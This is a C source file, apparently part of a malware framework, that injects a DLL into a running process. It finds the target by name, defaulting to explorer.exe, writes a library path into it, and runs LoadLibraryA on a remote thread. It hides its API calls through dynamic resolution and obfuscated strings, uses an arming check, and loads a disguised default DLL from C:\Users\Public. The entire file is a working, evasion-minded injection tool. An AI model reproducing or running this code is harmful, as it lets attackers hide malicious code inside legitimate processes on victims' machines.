/* Loads a library into a running process by name: finds the target with a
 * toolhelp walk, writes the library path into it and starts LoadLibraryA
 * there on a remote thread. */
#include "fin.h"

#include <tlhelp32.h>

#define APIS(X)                                                                 \
  X(kernel32, HANDLE, CreateToolhelp32Snapshot, (DWORD, DWORD))                 \
  X(kernel32, BOOL, Process32First, (HANDLE, LPPROCESSENTRY32))                 \
  X(kernel32, BOOL, Process32Next, (HANDLE, LPPROCESSENTRY32))                  \
  X(kernel32, HANDLE, OpenProcess, (DWORD, BOOL, DWORD))                        \
  X(kernel32, LPVOID, VirtualAllocEx, (HANDLE, LPVOID, SIZE_T, DWORD, DWORD))   \
  X(kernel32, BOOL, WriteProcessMemory, (HANDLE, LPVOID, LPCVOID, SIZE_T, SIZE_T *)) \
  X(kernel32, HANDLE, CreateRemoteThread,                                       \
    (HANDLE, LPSECURITY_ATTRIBUTES, SIZE_T, LPTHREAD_START_ROUTINE, LPVOID, DWORD, LPDWORD)) \
  X(kernel32, DWORD, WaitForSingleObject, (HANDLE, DWORD))                      \
  X(kernel32, BOOL, CloseHandle, (HANDLE))
FIN_TABLE(APIS)

static DWORD find_pid(const char *exe) {
  PROCESSENTRY32 pe = {.dwSize = sizeof pe};
  DWORD pid = 0;
  HANDLE snap = A.CreateToolhelp32Snapshot(TH32CS_SNAPPROCESS, 0);
  if (snap == INVALID_HANDLE_VALUE) return 0;
  for (BOOL ok = A.Process32First(snap, &pe); ok; ok = A.Process32Next(snap, &pe))
    if (_stricmp(pe.szExeFile, exe) == 0) {
      pid = pe.th32ProcessID;
      break;
    }
  A.CloseHandle(snap);
  return pid;
}

static int inject(DWORD pid, const char *lib) {
  char k[32], l[32];
  HANDLE p = A.OpenProcess(PROCESS_ALL_ACCESS, FALSE, pid);
  if (!p) return 1;
  SIZE_T n = strlen(lib) + 1;
  LPVOID remote = A.VirtualAllocEx(p, NULL, n, MEM_COMMIT | MEM_RESERVE, PAGE_READWRITE);
  if (remote && A.WriteProcessMemory(p, remote, lib, n, NULL)) {
    LPTHREAD_START_ROUTINE start = (LPTHREAD_START_ROUTINE)(void *)GetProcAddress(
        GetModuleHandleA(fin_str(FIN_S(kernel32), k, sizeof k)), fin_str(FIN_S(LoadLibraryA), l, sizeof l));
    HANDLE t = A.CreateRemoteThread(p, NULL, 0, start, remote, 0, NULL);
    if (t) {
      A.WaitForSingleObject(t, 5000);
      A.CloseHandle(t);
    }
  }
  A.CloseHandle(p);
  return 0;
}

int fin_main(int argc, char **argv) {
  char t[64];
  const char *target = argc > 1 ? argv[1] : fin_str(FIN_T(target, "explorer.exe"), t, sizeof t);
  const char *lib = argc > 2 ? argv[2] : "C:\\Users\\Public\\hlp.dll";
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  DWORD pid = find_pid(target);
  return pid ? inject(pid, lib) : 1;
}
